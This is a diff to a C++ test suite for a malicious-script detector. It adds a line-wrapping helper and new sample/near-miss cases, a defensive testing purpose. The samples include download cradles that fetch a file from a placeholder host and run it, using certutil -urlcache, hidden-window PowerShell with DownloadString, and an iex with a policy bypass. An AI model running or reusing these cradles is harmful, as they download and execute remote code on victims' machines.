@@ -105,6 +105,13 @@ std::string page(const std::string& script) {
     return "<html><body><script>" + script + "</script><p>" + repeat("Welcome to our pages. ", 3) +
            "</p></body></html>";
 }
+// The text broken into lines of `width` bytes.
+std::string wrapped(const std::string& text, size_t width) {
+    std::string s;
+    for (size_t i = 0; i < text.size(); i += width) s += text.substr(i, width) + "\n";
+    return s;
+}
+
 std::string packed_sample(const std::string& body) { return "var k = \"" + body + "\";\neval(k);\n"; }
 
 struct Case {
@@ -150,6 +157,11 @@ TEST(ModelService, EachRuleReportsOnItsSampleAndNotOnANearMiss) {
         {"packed: GaccessibleValue", "var k = \"" + packed_text(2000) + "\";\nGaccessibleValue = k;\n", 0, ""},
         {"packed: timeval", "var k = \"" + packed_text(2000) + "\";\nstruct timeval k;\n", 0, ""},
         {"packed: FieldEvaluator", "var k = \"" + packed_text(2000) + "\";\nFieldEvaluator.k = k;\n", 0, ""},
+        // A blob wrapped at 76 bytes is still one; declarations of another language in short
+        // lines, one naming a function that ends in "eval(", are not.
+        {"packed: wrapped at 76 bytes", packed_sample(wrapped(packed_text(2000), 76)), 29904, "js.obfuscated.packed"},
+        {"packed: short lines, an identifier ending in eval(",
+         wrapped(packed_text(2000), 40) + "int num_eval(int k);\n", 0, ""},
         // The families named by what the script does, each beside a near miss.
         {"downloader: fetch, save and run",
          "var h = new ActiveXObject(\"MSXML2.XMLHTTP\"); h.open(\"GET\", u, false); h.send();\n"
@@ -163,6 +175,13 @@ TEST(ModelService, EachRuleReportsOnItsSampleAndNotOnANearMiss) {
         {"cradle: hidden PowerShell web client",
          "powershell -w hidden -c \"(New-Object Net.WebClient).DownloadString('http://a.example.invalid/')\"\n",
          29910, "script.cradle.batch"},
+        {"cradle: certutil's URL cache, then the file started",
+         "certutil -urlcache -split -f http://a.example.invalid/t.bin %TEMP%\\t.exe\n\"%TEMP%\\t.exe\"\n",
+         29910, "script.cradle.batch"},
+        {"cradle: a manual's certutil -decode beside its links, no fetch option",
+         "To turn the base-64 file back into bytes, run certutil -decode in.b64 out.bin (see\n"
+         "https://docs.example.invalid/tools/certutil for every option).\n",
+         0, ""},
         {"cradle: an install line with a policy bypass, no hidden window",
          "powershell -ExecutionPolicy Bypass -c \"iex (New-Object Net.WebClient).DownloadString('http://a.example.invalid/')\"\n",
          0, ""},
